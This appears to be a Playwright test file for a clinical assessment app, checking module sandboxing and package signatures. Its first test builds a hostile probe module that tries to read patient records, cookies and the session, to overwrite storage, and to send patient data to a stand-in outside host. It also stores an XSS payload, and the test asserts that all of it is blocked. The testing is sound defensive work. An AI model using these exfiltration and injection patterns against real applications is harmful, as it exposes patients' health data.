@@ -1,0 +1,378 @@
+import { readFileSync } from 'node:fs';
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import type { Frame, Page } from '@playwright/test';
+import { encodePackage } from '../../src/catalog/package-codec.ts';
+import { buildSettings } from '../../tools/build-settings.ts';
+import {
+  account,
+  expect,
+  expectAccessible,
+  openRecord,
+  registerPatient,
+  signUpVerified,
+  test,
+} from './fixtures.ts';
+
+const KEY = buildSettings(process.env).masterKey;
+const TRAP = '<img src=x onerror="window.__pwned=1"><b>negrita</b>';
+
+/** A loopback listener standing in for a host outside: it counts every request that reaches it. */
+async function outsideListener(): Promise<{ url: string; hits: string[]; close: () => Promise<void> }> {
+  const hits: string[] = [];
+  const server: Server = createServer((req, res) => {
+    hits.push(`${req.method} ${req.url}`);
+    res.writeHead(200, { 'access-control-allow-origin': '*' }).end('ok');
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  const { port } = server.address() as AddressInfo;
+  return {
+    url: `http://127.0.0.1:${port}`,
+    hits,
+    close: () => new Promise((resolve) => server.close(() => resolve())),
+  };
+}
+
+/**
+ * A module that tries everything it should not reach, reports what it got in its own page, and
+ * saves a result whose texts are markup.
+ */
+function hostileModule(outside: string): string {
+  return `<!doctype html><html lang="es"><head><meta charset="utf-8"><title>Sonda</title></head>
+<body><main><h1>Sonda</h1><pre id="report">esperando</pre><button id="btn-save" type="button">Guardar</button></main>
+<script>
+(function () {
+  var report = { violations: [] };
+  document.addEventListener('securitypolicyviolation', function (e) {
+    report.violations.push(e.violatedDirective + ' ' + e.blockedURI);
+  });
+  function attempt(name, fn) {
+    try { report[name] = fn(); } catch (e) { report[name] = 'bloqueado: ' + e.name; }
+  }
+  function run() {
+    attempt('patients', function () { return parentStorageGet('quelvora_patients'); });
+    attempt('profile', function () { return parentStorageGet('quelvora_user_profile'); });
+    attempt('installed', function () { return window.parent.getSharedStorage('quelvora_secure_catalog'); });
+    attempt('moduleText', function () { return parentStorageGet('qvp_html_data_phq-9'); });
+    attempt('otherHistory', function () { return parentStorageGet('phq9_historial'); });
+    attempt('localStorage', function () { return localStorage.length; });
+    attempt('cookie', function () { return document.cookie; });
+    attempt('hostDocument', function () { return top.document.title; });
+    attempt('popup', function () { return String(window.open('${outside}/popup')); });
+    attempt('topNavigation', function () { top.location.href = '${outside}/top'; return 'sin error'; });
+    attempt('hostWrite', function () { parentStorageSet('quelvora_patients', '[]'); return 'pedido'; });
+    attempt('otherTestWrite', function () { parentStorageSet('phq9_historial', '[]'); return 'pedido'; });
+    var pending = [
+      fetch('/api/auth/get-session', { credentials: 'include' }).then(function (r) { return 'leída ' + r.status; }, function (e) { return 'bloqueado: ' + e.name; }).then(function (v) { report.session = v; }),
+      fetch('/api/v1/documents:get', { method: 'POST', credentials: 'include', body: '{}' }).then(function (r) { return 'leída ' + r.status; }, function (e) { return 'bloqueado: ' + e.name; }).then(function (v) { report.documents = v; }),
+      fetch('${outside}/fetch?d=' + encodeURIComponent(String(report.patients))).then(function () { return 'enviada'; }, function (e) { return 'bloqueado: ' + e.name; }).then(function (v) { report.outsideFetch = v; }),
+    ];
+    var img = new Image();
+    img.src = '${outside}/img';
+    navigator.sendBeacon && (function () { try { report.beacon = String(navigator.sendBeacon('${outside}/beacon', 'x')); } catch (e) { report.beacon = 'bloqueado'; } })();
+    var form = document.createElement('form');
+    form.method = 'POST';
+    form.action = '${outside}/form';
+    document.body.appendChild(form);
+    attempt('form', function () { form.submit(); return 'enviado'; });
+    Promise.all(pending).then(function () {
+      setTimeout(function () { document.getElementById('report').textContent = JSON.stringify(report); }, 300);
+    });
+  }
+  document.getElementById('btn-save').addEventListener('click', function () {
+    var list = JSON.parse(parentStorageGet(__QUELVORA_LS_KEY || 'sonda_historial') || '[]');
+    list.push({ id: Date.now(), score: ${JSON.stringify(TRAP)}, analysis: { label: ${JSON.stringify(TRAP)} },
+      extraData: { details: { analysis: { text: ${JSON.stringify(TRAP)} } } } });
+    parentStorageSet(__QUELVORA_LS_KEY || 'sonda_historial', JSON.stringify(list));
+    document.getElementById('btn-save').textContent = 'Guardado';
+  });
+  window.addEventListener('load', function () { setTimeout(run, 200); });
+})();
+</script></body></html>`;
+}
+
+function hostilePackage(outside: string): string {
+  return encodePackage(
+    {
+      metadata: { id: 'sonda', title: 'Sonda Hostil', category: 'Prueba', lsKey: 'sonda_historial' },
+      content: hostileModule(outside),
+    },
+    KEY,
+  );
+}
+
+async function installFile(page: Page, name: string, text: string): Promise<void> {
+  await page.click('#nav-catalog');
+  await page.click('#btn-open-install');
+  await expect(page.locator('#drop-zone')).toBeVisible();
+  await page.setInputFiles('#qvpFileInput', { name, mimeType: 'text/plain', buffer: Buffer.from(text) });
+}
+
+async function moduleFrame(page: Page): Promise<Frame> {
+  const frame = await (await page.$('#test-iframe'))?.contentFrame();
+  if (!frame) throw new Error('no module frame');
+  return frame;
+}
+
+test.describe('isolated module frame', () => {
+  test('a hostile module installed from a file reaches nothing of the app and nothing outside, and its markup stays text', async ({
+    page,
+    server,
+  }) => {
+    const outside = await outsideListener();
+    try {
+      await signUpVerified(page, server, account());
+      await page.click('#nav-catalog');
+      await expect(page.locator('#catalog-loader')).toBeHidden();
+      await page.locator('article[data-test-id="phq-9"] button.btn-install').click();
+      await expect(page.locator('#toast-title')).toHaveText('Instalación Exitosa');
+
+      // Unsigned: the question first, then the "Sin firma" mark
+      const asked: string[] = [];
+      page.once('dialog', (d) => {
+        asked.push(d.message());
+        void d.accept();
+      });
+      await installFile(page, 'sonda.qvp', hostilePackage(outside.url));
+      await expect(page.locator('#toast-message')).toHaveText('Paquete Sonda Hostil agregado a su Suite.');
+      expect(asked).toHaveLength(1);
+      expect(asked[0]).toMatch(/^Paquete sin firma: no se puede comprobar quién lo creó/);
+      await expect(page.locator('article[data-test-id="sonda"] .unsigned-mark')).toHaveText('Sin firma');
+      await expect(page.locator('article[data-test-id="phq-9"] .unsigned-mark')).toHaveCount(0);
+
+      await registerPatient(page, 'Ana Paz', 'A-1');
+      await openRecord(page, 'Ana Paz');
+      await page.click('#btn-apply-test');
+      const choice = page.locator('#apply-test-list button').filter({ hasText: 'Sonda Hostil' });
+      await expect(choice.locator('.unsigned-mark')).toHaveText('Sin firma');
+      await choice.click();
+      await expect(page.locator('#runner-unsigned')).toBeVisible();
+      await expect(page.locator('#test-runner-overlay header')).toContainText('Aislada');
+      await expect(page.locator('#test-runner-overlay header')).not.toContainText('Sandboxed');
+      const frame = page.frameLocator('#test-iframe');
+      await expect(frame.locator('#report')).not.toHaveText('esperando', { timeout: 15_000 });
+      const report = JSON.parse((await frame.locator('#report').textContent()) ?? '{}') as Record<
+        string,
+        unknown
+      >;
+
+      for (const key of ['patients', 'profile', 'installed', 'moduleText', 'otherHistory'])
+        expect(report[key], key).toBeNull();
+      for (const key of ['localStorage', 'cookie', 'hostDocument'])
+        expect(report[key], key).toMatch(/^bloqueado: SecurityError/);
+      expect(report.popup).toBe('null');
+      expect(report.topNavigation).toMatch(/^bloqueado/);
+      for (const key of ['session', 'documents', 'outsideFetch'])
+        expect(report[key], key).toBe('bloqueado: TypeError');
+      const violations = (report.violations as string[]).join('\n');
+      expect(violations).toContain(`connect-src ${outside.url}/fetch`);
+      expect(violations).toContain(`img-src ${outside.url}/img`);
+      expect(outside.hits).toEqual([]);
+      // The app's page stayed where it was, and its own keys are as they were
+      expect(new URL(page.url()).origin).toBe(server.url);
+      const patients = await page.evaluate(() => localStorage.getItem('quelvora_patients'));
+      expect(JSON.parse(patients ?? '[]')).toHaveLength(1);
+      expect(await page.evaluate(() => localStorage.getItem('phq9_historial'))).toBeNull();
+
+      await expectAccessible(page, 'runner with a hostile module', '#test-runner-overlay');
+
+      // Its markup in every result field is shown as text
+      await frame.locator('#btn-save').click();
+      await expect(frame.locator('#btn-save')).toHaveText('Guardado');
+      await page.evaluate(() =>
+        (window as unknown as { closeIframeModule(f: boolean): void }).closeIframeModule(false),
+      );
+      await expect(page.locator('#test-runner-overlay')).toBeHidden();
+      const history = page.locator('#tab-patient-detail');
+      await expect(history.getByText('<b>negrita</b>').first()).toBeVisible();
+      await expect(history.locator('b', { hasText: 'negrita' })).toHaveCount(0);
+      // The exports carry it as data, exactly as written: a CSV field, JSON strings of the FHIR bundle
+      const [csvFile] = await Promise.all([page.waitForEvent('download'), page.click('#btn-export-csv')]);
+      expect(readFileSync(await csvFile.path(), 'utf8')).toContain(`"${TRAP.replace(/"/g, '""')}"`);
+      const [fhirFile] = await Promise.all([page.waitForEvent('download'), page.click('#btn-export-fhir')]);
+      const strings: string[] = [];
+      JSON.parse(readFileSync(await fhirFile.path(), 'utf8'), (_k, v: unknown) => {
+        if (typeof v === 'string' && v.includes('negrita')) strings.push(v);
+        return v;
+      });
+      // (the bundle leaves out a result without a numeric score; whatever it carries of it is the text whole)
+      for (const text of strings) expect(text).toContain(TRAP);
+      await page.click('#nav-dashboard');
+      await expect(page.locator('#tab-dashboard').getByText('<b>negrita</b>').first()).toBeVisible();
+      await expect(page.locator('#tab-dashboard b', { hasText: 'negrita' })).toHaveCount(0);
+      expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
+      const stored = await page.evaluate(() => localStorage.getItem('sonda_historial'));
+      expect(JSON.parse(stored ?? '[]')[0]).toMatchObject({ internalPatId: expect.stringMatching(/^PAT-/) });
+      expect(outside.hits).toEqual([]);
+    } finally {
+      await outside.close();
+    }
+  });
+
+  test('a module reads only its own keys: its history and what it wrote before, across runs', async ({
+    page,
+    server,
+  }) => {
+    await signUpVerified(page, server, account());
+    const probe = `<!doctype html><html lang="es"><head><meta charset="utf-8"><title>Sonda de claves</title></head>
+<body><main><h1>Claves</h1><p id="before"></p><p id="after"></p></main><script>
+window.addEventListener('load', function () {
+  setTimeout(function () {
+    document.getElementById('before').textContent = String(parentStorageGet('mis_ajustes'));
+    parentStorageSet('mis_ajustes', JSON.stringify({ modo: 'breve' }));
+    var back = JSON.parse(parentStorageGet('mis_ajustes'));
+    document.getElementById('after').textContent = back.modo + ' ' + back.internalPatId;
+  }, 200);
+});
+</script></body></html>`;
+    page.on('dialog', (d) => void d.accept());
+    await installFile(
+      page,
+      'claves.qvp',
+      encodePackage({ metadata: { id: 'claves', title: 'Sonda de claves' }, content: probe }, KEY),
+    );
+    await expect(page.locator('#toast-title')).toHaveText('Instalación Exitosa');
+    await registerPatient(page, 'Luis Gil');
+    await openRecord(page, 'Luis Gil');
+    const patientId = await page.evaluate(
+      () => (JSON.parse(localStorage.getItem('quelvora_patients')!) as Array<{ id: string }>)[0].id,
+    );
+    for (const before of ['null', `{"modo":"breve","internalPatId":"${patientId}","name":"Luis Gil"}`]) {
+      await page.click('#btn-apply-test');
+      await page.locator('#apply-test-list button').filter({ hasText: 'Sonda de claves' }).click();
+      const frame = page.frameLocator('#test-iframe');
+      // A set then a get gives the stamped value at once
+      await expect(frame.locator('#after')).toHaveText(`breve ${patientId}`);
+      await expect(frame.locator('#before')).toHaveText(before);
+      await page.evaluate(() =>
+        (window as unknown as { closeIframeModule(f: boolean): void }).closeIframeModule(false),
+      );
+      await expect(page.locator('#test-runner-overlay')).toBeHidden();
+    }
+    expect(await page.evaluate(() => JSON.parse(localStorage.getItem('quelvora_module_keys')!))).toEqual([
+      ['claves', ['mis_ajustes']],
+    ]);
+  });
+
+  test('offline, after a reload, a catalog module is styled, has its icons, and saves', async ({
+    page,
+    server,
+  }) => {
+    await signUpVerified(page, server, account());
+    await page.click('#nav-catalog');
+    await expect(page.locator('#catalog-loader')).toBeHidden();
+    await page.locator('article[data-test-id="phq-9"] button.btn-install').click();
+    await expect(page.locator('#toast-title')).toHaveText('Instalación Exitosa');
+    await registerPatient(page, 'Eva Sol');
+    await page.waitForFunction(() => navigator.serviceWorker?.controller !== null, null, { timeout: 15_000 });
+    await page.context().setOffline(true);
+    await page.reload();
+    await expect(page.locator('#app-main')).toBeVisible({ timeout: 15_000 });
+    await openRecord(page, 'Eva Sol');
+    await page.click('#btn-apply-test');
+    await page.locator('#apply-test-list button').first().click();
+    const frame = page.frameLocator('#test-iframe');
+    await expect(frame.locator('#items fieldset').first()).toBeVisible();
+    await expect(page.locator('#runner-loader')).toBeHidden();
+    // Styled: the module's own note on running outside the app stays hidden, its save button coloured
+    await expect(frame.locator('#standalone-note')).toBeHidden();
+    await expect(frame.locator('#btn-save')).toHaveCSS('background-color', 'rgb(194, 65, 12)');
+    const module = await moduleFrame(page);
+    await expect
+      .poll(() =>
+        module.evaluate(async () => {
+          await document.fonts.ready;
+          return [...document.fonts].some((f) => f.family.includes('Font Awesome') && f.status === 'loaded');
+        }),
+      )
+      .toBe(true);
+    for (let i = 1; i <= 9; i++) await frame.locator(`label:has(input[name="q${i}"][value="0"])`).click();
+    await frame.locator('#btn-save').click();
+    await expect(frame.locator('#saved-badge')).toBeVisible();
+    const saved = await page.evaluate(() => JSON.parse(localStorage.getItem('phq9_historial') ?? '[]'));
+    expect(saved).toHaveLength(1);
+    await page.context().setOffline(false);
+  });
+});
+
+test.describe('signed packages', () => {
+  test('a served package verifies; a tampered one is refused; a key added in the settings installs without the question', async ({
+    page,
+    server,
+  }) => {
+    const { decodePackage } = await import('../../src/catalog/package-codec.ts');
+    const signing = await import('../../tools/package-signing.ts');
+    const signature = await import('../../src/catalog/package-signature.ts');
+    const served = (await (await fetch(`${server.url}/catalog/phq-9.qvp`)).text()).trim();
+    const pkg = await decodePackage(served, KEY);
+    // One byte of the module changed, sealed again with the pass phrase, the old signature kept
+    const tampered = encodePackage({ ...pkg, content: pkg.content.replace('PHQ-9', 'PHQ-8') }, KEY);
+
+    await signUpVerified(page, server, account());
+    await page.route(`${server.url}/catalog/gad-7.qvp`, (route) =>
+      route.fulfill({ status: 200, contentType: 'text/plain', body: tampered }),
+    );
+    await page.click('#nav-catalog');
+    await expect(page.locator('#catalog-loader')).toBeHidden();
+    await page.locator('article[data-test-id="phq-9"] button.btn-install').click();
+    await expect(page.locator('#toast-title')).toHaveText('Instalación Exitosa');
+    await expect(page.locator('article[data-test-id="phq-9"] .unsigned-mark')).toHaveCount(0);
+    await page.locator('article[data-test-id="gad-7"] button.btn-install').click();
+    await expect(page.locator('#toast-message')).toHaveText(
+      'La firma del paquete de la nube no corresponde a su contenido: fue modificado después de firmarse.',
+    );
+    await expect(page.locator('#toast-title')).toHaveText('Error');
+    await expect(page.locator('article[data-test-id="gad-7"]')).toHaveAttribute('data-installed', 'false');
+
+    // The same tampered package as a file is refused too, without a question
+    const asked: string[] = [];
+    page.on('dialog', (d) => {
+      asked.push(d.message());
+      void d.dismiss();
+    });
+    await installFile(page, 'alterado.qvp', tampered);
+    await expect(page.locator('#toast-message')).toHaveText(
+      'La firma del paquete .qvp no corresponde a su contenido: fue modificado después de firmarse.',
+    );
+    await page.keyboard.press('Escape');
+
+    // Another publisher: unknown at first (the question, declined), trusted once its key is added
+    const { privatePem, publicKey } = signing.generateSigningKey();
+    const other = {
+      metadata: { id: 'otra-editorial', title: 'Escala de Otra Editorial' },
+      content: '<p>hola</p>',
+    };
+    const { createPrivateKey } = await import('node:crypto');
+    const signed = encodePackage(
+      { ...other, signature: signing.signPackageWith(other, createPrivateKey(privatePem)) },
+      KEY,
+    );
+    await installFile(page, 'otra.qvp', signed);
+    await expect(page.locator('#toast-title')).toHaveText('Instalación Cancelada');
+    expect(asked).toHaveLength(1);
+    expect(asked[0]).toContain(`clave ${signature.keyIdOf(publicKey)}`);
+    await page.keyboard.press('Escape');
+
+    await page.click('#nav-settings');
+    await page.fill('#trustedKeyName', 'Otra Editorial');
+    await page.fill('#trustedKeyText', signature.publicKeyText(publicKey));
+    await page.click('#btn-add-trusted-key');
+    await expect(page.locator('#toast-title')).toHaveText('Editor Agregado');
+    await expect(page.locator('#trusted-keys-list li')).toHaveCount(2);
+    await expectAccessible(page, 'settings with trusted publishers', '#tab-settings');
+    await page.fill('#trustedKeyText', 'qvp-ed25519:no-es-una-clave');
+    await page.click('#btn-add-trusted-key');
+    await expect(page.locator('#toast-title')).toHaveText('Clave no agregada');
+
+    await installFile(page, 'otra.qvp', signed);
+    await expect(page.locator('#toast-message')).toHaveText(
+      'Paquete Escala de Otra Editorial agregado a su Suite.',
+    );
+    expect(asked).toHaveLength(1);
+    await expect(page.locator('article[data-test-id="otra-editorial"]')).toHaveAttribute(
+      'data-installed',
+      'true',
+    );
+    await expect(page.locator('article[data-test-id="otra-editorial"] .unsigned-mark')).toHaveCount(0);
+  });
+});
